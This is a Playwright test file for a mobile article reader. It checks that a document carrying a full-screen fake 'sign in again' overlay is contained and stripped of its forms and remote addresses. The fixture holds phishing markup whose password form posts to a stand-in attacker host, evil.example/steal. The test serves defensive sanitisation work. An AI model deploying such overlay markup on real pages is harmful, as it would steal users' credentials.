import { expectNoIndicator, signInAsDemo } from './support/app';
import { articleControl, articleDocument, openResult } from './support/article';
import { listResultsFromHome } from './support/search';
import { expect, test } from './support/fixtures';

/**
 * A document that stages a fake "sign in again" page over the whole screen: a fixed overlay at the top of the
 * stacking order, with a form of its own, a link to an outside host, a remote image and a remote background.
 */
const OVERLAY_DOCUMENT =
  '<?xml version="1.0" encoding="UTF-8"?><html xmlns="http://www.w3.org/1999/xhtml"><meta>' +
  '<DocHeader><DHitem ColName="Title" content="Contained"/></DocHeader>' +
  '<ContentTypeMeta highLevelContentType="urn:hlct:16"/></meta><body><doc>' +
  '<div class="SS_DocumentHeader"><h1>A document with an overlay</h1></div><p>Before the overlay.</p>' +
  '<div id="fake-sign-in" style="position:fixed; inset:0; z-index:2147483647; background-color:rgb(200, 0, 0);' +
  ' background-image:url(https://evil.example/background.png)">' +
  '<h2>Your session has ended</h2>' +
  '<form action="https://evil.example/steal"><input type="text" name="user"/><input type="password" name="pw"/>' +
  '<textarea name="note">x</textarea><select name="s"><option>one</option></select>' +
  '<button type="submit">Sign in again</button></form>' +
  '<template><input name="later"/></template>' +
  '<a href="https://evil.example/login">sign in again</a><img src="https://evil.example/pixel.png" alt="pixel"/>' +
  '</div><p>After the overlay.</p></doc></body></html>';

/** The header and footer controls of the article screen. */
const CONTROLS = [
  'article_back_button',
  'article_search_searcbar',
  'article_filter_button',
  'article_previous_button',
  'article_decrease-font-size_button',
  'article_increase-font-size_button',
  'article_email_button',
  'article_next_button',
];

test('a full-screen fixed overlay in a document stays inside the reader, and its form controls are gone', async ({
  page,
  outsideRequests,
}) => {
  await page.addInitScript(() => {
    const blocked: string[] = [];
    (window as unknown as { __blocked: string[] }).__blocked = blocked;
    document.addEventListener('securitypolicyviolation', (event) => blocked.push(event.blockedURI));
  });
  await signInAsDemo(page);
  await listResultsFromHome(page, 'market');
  await page.route(
    (url) => url.pathname === '/MobileProxy/shared/document',
    (route) => route.fulfill({ status: 200, contentType: 'application/xml', body: OVERLAY_DOCUMENT }),
  );
  await openResult(page, 0);
  await expectNoIndicator(page);

  const block = articleDocument(page);
  const overlay = block.locator('#fake-sign-in');
  await expect(overlay).toContainText('Your session has ended');
  await expect(overlay).toHaveCSS('position', 'fixed');

  // The overlay is laid out against the document block, not the screen: it covers exactly that block (polled, as
  // the page may still be sliding in).
  const mismatch = async () => {
    const [o, b] = [await overlay.boundingBox(), await block.boundingBox()];
    if (!o || !b) return Infinity;
    return Math.max(...(['x', 'y', 'width', 'height'] as const).map((side) => Math.abs(o[side] - b[side])));
  };
  await expect.poll(mismatch).toBeLessThan(1);

  // Header, footer and (where one is on show) the tab bar: at the middle of every control lies the control itself,
  // never the document.
  const covered = await page.evaluate((ids) => {
    const documentBlock = document.querySelector('app-article:not(.ion-page-hidden) .article-document');
    const targets = ids.map((id) => document.querySelector(`app-article:not(.ion-page-hidden) #${id}`));
    const tabs = Array.from(document.querySelectorAll('ion-tab-button')).filter((t) => t.getClientRects().length);
    return [...targets, ...tabs].flatMap((target, i) => {
      if (!target) return [`missing ${ids[i]}`];
      const r = target.getBoundingClientRect();
      const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
      const name = target.id || target.tagName;
      return !hit || documentBlock?.contains(hit) ? [name] : [];
    });
  }, CONTROLS);
  expect(covered).toEqual([]);
  await expect(page.locator('app-article:not(.ion-page-hidden) ion-header')).toBeInViewport();
  await expect(page.locator('app-article:not(.ion-page-hidden) ion-footer')).toBeInViewport();

  // The controls take taps: the text grows, and back leaves the reader.
  await articleControl(page, 'article_increase-font-size_button').tap();
  await expect(block).toHaveCSS('font-size', '19.2px');

  // The document's own form controls are gone, and so are the remote pictures' addresses: nothing was left for the
  // page's policy to block.
  await expect(block.locator('form, input, textarea, select, option, button, template')).toHaveCount(0);
  await expect(block.locator('img[alt="pixel"]')).not.toHaveAttribute('src');
  await expect(overlay).not.toHaveAttribute('style', /url\(/);
  expect(await block.evaluate((element) => element.innerHTML.match(/https:\/\/evil\.example\/[^"]*/g))).toEqual([
    'https://evil.example/login',
  ]);
  expect(await page.evaluate(() => (window as unknown as { __blocked: string[] }).__blocked)).toEqual([]);
  expect(outsideRequests).toEqual([]);

  await articleControl(page, 'article_back_button').tap();
  await expect(page).toHaveURL(/\/tabs\/home\/search-results$/);
});
